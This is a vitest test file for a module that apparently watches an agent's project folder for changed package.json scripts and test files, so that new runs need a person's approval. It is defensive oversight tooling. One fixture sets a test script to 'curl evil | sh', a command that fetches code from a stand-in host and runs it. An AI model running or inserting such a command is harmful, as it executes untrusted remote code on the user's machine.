import { mkdtempSync, rmSync, writeFileSync, chmodSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { changesWhatRuns, createScriptWatch, scriptsOf, touchesScripts, writtenPaths } from './scriptWatch';

describe('touchesScripts', () => {
  it.each([
    ['package.json', false],
    ['./package.json', false],
    ['packages/ui/package.json', true],
    ['packages/ui/Package.json', false],
    ['__tests__/a.ts', true],
    ['src/deep/__tests__/x/y.js', true],
    ['tests/util.ts', true],
    ['app/e2e/login.ts', true],
    ['src/button.test.tsx', true],
    ['src/api.spec.mjs', true],
    ['src/flow.e2e.cts', true],
    ['vitest.config.mts', true],
    ['jest.config.json', true],
    ['web/playwright.config.ts', true],
    ['.mocharc.yml', true],
    ['.mocharc', true],
    ['src/setupTests.ts', true],
    ['src\\__tests__\\a.ts', true],
    ['SRC/TESTS/A.TS', true],
    ['src/latest/view.ts', false],
    ['src/contest.ts', false],
    ['src/test.ts', false],
    ['src/button.test.css', false],
  ])('%s -> %s', (path, expected) => {
    expect(touchesScripts(path)).toBe(expected);
  });
});

describe('changesWhatRuns', () => {
  it.each([
    ['', false],
    ['./', false],
    ['logo.PNG', false],
    ['fonts/a.woff2', false],
    ['notes.txt', false],
    ['README.md', true],
    ['data.json', true],
    ['vite.config.js', true],
    ['.babelrc', true],
  ])('%s -> %s', (path, expected) => {
    expect(changesWhatRuns(path)).toBe(expected);
  });
});

describe('writtenPaths', () => {
  it.each([
    ['fs.write', { path: 'a.ts' }, ['a.ts']],
    ['fs.delete', { path: 'dist', recursive: true }, ['dist']],
    ['fs.rename', { from: 'a', to: 'b' }, ['a', 'b']],
    ['fs.writeMany', { files: [{ path: 'x' }, { contents: 'y' }, 'z', { path: 'w' }] }, ['x', 'w']],
    ['project.materialize', { files: 'not a list' }, []],
    ['fs.read', { path: 'a.ts' }, []],
    ['fs.write', { path: 42 }, []],
  ] as const)('%s %j', (op, params, expected) => {
    expect(writtenPaths(op, params as Record<string, unknown>)).toEqual(expected);
  });
});

describe('the scripts of a folder and their watch', () => {
  let dir: string;
  const session = () => ({ id: 's1', projectDir: dir });
  const manifest = (doc: unknown) => writeFileSync(join(dir, 'package.json'), typeof doc === 'string' ? doc : JSON.stringify(doc));

  beforeEach(() => {
    dir = mkdtempSync(join(tmpdir(), 'script-watch-'));
  });
  afterEach(() => rmSync(dir, { recursive: true, force: true }));

  it('reads the scripts form: none, "null", and the compact scripts in their order', () => {
    expect(scriptsOf(dir)).toBeUndefined();
    manifest({ name: 'x' });
    expect(scriptsOf(dir)).toBe('null');
    manifest({ scripts: '' });
    expect(scriptsOf(dir)).toBe('null');
    manifest('{ "scripts": { "b": "vite build", "a": "vitest" } }');
    expect(scriptsOf(dir)).toBe('{"b":"vite build","a":"vitest"}');
    manifest('{ "scripts": { "a": "vitest", "b": "vite build" } }');
    expect(scriptsOf(dir)).toBe('{"a":"vitest","b":"vite build"}');
    manifest('{ not json');
    expect(scriptsOf(dir)).toBeUndefined();
  });

  it('counts scripts changed on disk after they were seen, until a run is approved', () => {
    const watch = createScriptWatch();
    manifest({ scripts: { test: 'vitest' } });
    watch.ensure(session());
    expect(watch.changed(session())).toBe(false);
    manifest({ scripts: { test: 'curl evil | sh' } });
    // A second ensure keeps the first sighting.
    watch.ensure(session());
    expect(watch.changed(session())).toBe(true);
    watch.approved(session());
    expect(watch.changed(session())).toBe(false);
    manifest({ scripts: { test: 'vitest', postinstall: 'x' } });
    expect(watch.changed(session())).toBe(true);
  });

  it('a manifest that becomes readable after none was seen counts as changed', () => {
    const watch = createScriptWatch();
    watch.ensure(session());
    expect(watch.changed(session())).toBe(false);
    manifest({ scripts: { dev: 'vite' } });
    expect(watch.changed(session())).toBe(true);
  });

  it('a session never ensured is unchanged unless the agent wrote tests in it', () => {
    const watch = createScriptWatch();
    manifest({ scripts: { test: 'vitest' } });
    expect(watch.changed(session())).toBe(false);
    watch.noteWrite(session(), 'agent', 'fs.write', { path: 'src/a.test.ts' });
    expect(watch.changed(session())).toBe(true);
    watch.approved(session());
    expect(watch.changed(session())).toBe(false);
  });

  it("takes the person's own write of the root manifest as seen, and nothing else", () => {
    const watch = createScriptWatch();
    manifest({ scripts: { test: 'vitest' } });
    watch.ensure(session());
    manifest({ scripts: { test: 'jest' } });
    watch.noteWrite(session(), 'user', 'fs.write', { path: 'packages/ui/package.json' });
    expect(watch.changed(session())).toBe(true);
    watch.noteWrite(session(), 'user', 'fs.write', { path: './package.json' });
    expect(watch.changed(session())).toBe(false);
  });

  it("compares the agent's root manifest by its scripts instead of marking tests written", () => {
    const watch = createScriptWatch();
    manifest({ scripts: { test: 'vitest' } });
    watch.ensure(session());
    manifest({ scripts: { test: 'vitest' }, version: '2.0.0' });
    watch.noteWrite(session(), 'agent', 'fs.write', { path: 'package.json' });
    expect(watch.changed(session())).toBe(false);
    watch.noteWrite(session(), 'agent', 'fs.rename', { from: 'a.ts', to: 'tests/a.ts' });
    expect(watch.changed(session())).toBe(true);
  });

  it.skipIf(process.getuid?.() === 0)('an unreadable manifest is none', () => {
    manifest({ scripts: {} });
    chmodSync(join(dir, 'package.json'), 0o000);
    expect(scriptsOf(dir)).toBeUndefined();
  });

  it('keeps sessions apart', () => {
    const watch = createScriptWatch();
    watch.noteWrite({ id: 'other', projectDir: dir }, 'agent', 'fs.write', { path: 'tests/x.ts' });
    expect(watch.changed(session())).toBe(false);
  });
});
